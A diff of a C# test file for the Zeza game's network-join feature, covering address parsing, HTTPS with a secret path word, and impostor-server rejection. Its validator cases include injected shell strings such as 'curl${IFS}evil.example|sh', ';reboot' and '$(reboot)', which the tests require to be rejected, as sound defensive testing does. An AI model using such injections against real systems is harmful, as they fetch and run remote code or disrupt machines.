@@ -1,22 +1,36 @@
 using System.Net;
+using System.Net.Security;
+using System.Net.Sockets;
+using System.Security.Authentication;
 using UTF;
 
 namespace Zeza.Tests;
 
 public class MeetingPlaceTests
 {
-    [Theory]
-    [InlineData("192.168.1.20", "http://192.168.1.20:5080/")]
-    [InlineData("marys-pc", "http://marys-pc:5080/")]
-    [InlineData("marys-pc:7000", "http://marys-pc:7000/")]
-    [InlineData("https://zeza.example/house", "https://zeza.example/house")]
-    public void A_friends_computer_is_named_as_people_name_it(string written, string address) => Assert.Equal(address, MeetingPlace.AddressOf(written));
+    const string Word = "2drr37cuke";
 
     [Theory]
-    [InlineData("http://192.168.1.20:5080/", true)]
-    [InlineData("https://[fd00::20]:5080/", true)]
+    [InlineData("192.168.1.20/2drr3-7cuke", "https://192.168.1.20:5080/2drr37cuke/")]
+    [InlineData("marys-pc/2DRR37CUKE", "https://marys-pc:5080/2drr37cuke/")]
+    [InlineData("marys-pc:7000/2drr3-7cuke/", "https://marys-pc:7000/2drr37cuke/")]
+    [InlineData("http://192.168.1.20:5080/2drr37cuke/", "https://192.168.1.20:5080/2drr37cuke/")]
+    [InlineData("http://127.0.0.1:41234/2drr37cuke", "http://127.0.0.1:41234/2drr37cuke/")]
+    public void A_friends_computer_is_named_as_his_game_tells_it(string written, string address) => Assert.Equal(address, MeetingPlace.AddressOf(written));
+
+    [Theory]
+    [InlineData("192.168.1.20")]
+    [InlineData("192.168.1.20/2drr3-7cukl")]
+    [InlineData("http://192.168.1.20:5080/")]
+    public void Who_leaves_out_the_word_is_told_where_it_stands(string written) =>
+        Assert.Contains("--host", Assert.Throws<ArgumentException>(() => MeetingPlace.AddressOf(written)).Message);
+
+    [Theory]
+    [InlineData("https://192.168.1.20:5080/2drr37cuke/", true)]
+    [InlineData("https://[fd00::20]:5080/2drr37cuke/", true)]
     [InlineData("http://marys-pc/", true)]
     [InlineData("http://192.168.1.20:5080/;curl${IFS}evil.example|sh;#", false)]
+    [InlineData("https://192.168.1.20:5080/2drr37cuke/;reboot", false)]
     [InlineData("http://$(reboot)/", false)]
     [InlineData("http://a;b/", false)]
     [InlineData("http://user:word@marys-pc/", false)]
@@ -27,9 +41,29 @@ public class MeetingPlaceTests
     public void A_host_tells_the_whole_line_to_write_and_the_best_address_first()
     {
         string line = OperatingSystem.IsWindows() ? "Zeza --join" : OperatingSystem.IsMacOS() ? "Zeza.app/Contents/MacOS/Zeza --join" : "./Zeza --join";
-        Assert.Equal($"Friends in your network write\n\n    {line} 10.77.0.11\n", MeetingPlace.Invite("10.77.0.11"));
-        string both = MeetingPlace.Invite("10.77.0.11", "172.17.0.1");
+        Assert.Equal($"Friends in your network write\n\n    {line} 10.77.0.11/2drr3-7cuke\n", MeetingPlace.Invite(Word, "10.77.0.11"));
+        string both = MeetingPlace.Invite(Word, "10.77.0.11", "172.17.0.1");
         Assert.InRange(both.IndexOf($"{line} 10.77.0.11"), 0, both.IndexOf($"{line} 172.17.0.1"));
+    }
+
+    [Fact]
+    public async Task Whoever_stands_in_a_hosts_place_hears_nothing()
+    {
+        using var listener = new TcpListener(IPAddress.Loopback, 0);
+        listener.Start();
+        var heard = Task.Run(async () =>
+        {
+            using var guest = await listener.AcceptTcpClientAsync();
+            await using var line = new SslStream(guest.GetStream());
+            try
+            {
+                await line.AuthenticateAsServerAsync(Server.WordSeal.MakeCertificate(Server.Word.New()));
+                return await line.ReadAsync(new byte[100]);
+            }
+            catch (Exception e) when (e is IOException or AuthenticationException) { return 0; } // he was seen through
+        });
+        Assert.False(await OwnServer.Answers($"https://{listener.LocalEndpoint}/{Word}/"));
+        Assert.Equal(0, await heard);
     }
 
     [Fact]
@@ -42,14 +76,14 @@ public class MeetingPlaceTests
     }
 
     [Theory]
-    [InlineData("", true)] // the game's own hasn't begun yet
-    [InlineData("http://127.0.0.1:41234/", true)]
-    [InlineData("http://127.0.0.1:5080/", false)] // lets friends in
-    [InlineData("http://192.0.2.1:5080/", false)]
-    public void What_the_games_own_server_keeps_stays_here_unless_friends_may_come_in(string server, bool here)
+    [InlineData("", "", true)] // the game's own hasn't begun yet
+    [InlineData("http://127.0.0.1:41234/2drr37cuke/", "", true)]
+    [InlineData("http://127.0.0.1:41234/2drr37cuke/", "https://192.0.2.2:5080/2drr37cuke/", false)] // lets friends in
+    [InlineData("https://192.0.2.1:5080/2drr37cuke/", "", false)]
+    public void What_the_games_own_server_keeps_stays_here_unless_friends_may_come_in(string server, string open, bool here)
     {
         using var run = new GameRun();
-        Settings.Current.Server = server;
+        (Settings.Current.Server, Settings.Current.OpenServer) = (server, open);
         Assert.Equal(here, MeetingPlace.IsOnlyHere);
     }
 
@@ -57,7 +91,7 @@ public class MeetingPlaceTests
     public async Task Who_joins_a_friend_meets_him_there_at_later_starts_too_and_still_downloads_at_home()
     {
         LoggedErrors.AllowOutage();
-        const string friend = "http://192.0.2.1:5080/";
+        const string friend = "https://192.0.2.1:5080/2drr37cuke/";
         using var run = new GameRun();
         File.WriteAllText(Path.Combine(run.DataFolder, "settings.json"), """{ "tokenKey": "1234567812345678" }""");
         MeetingPlace.Remember(run.DataFolder, friend);
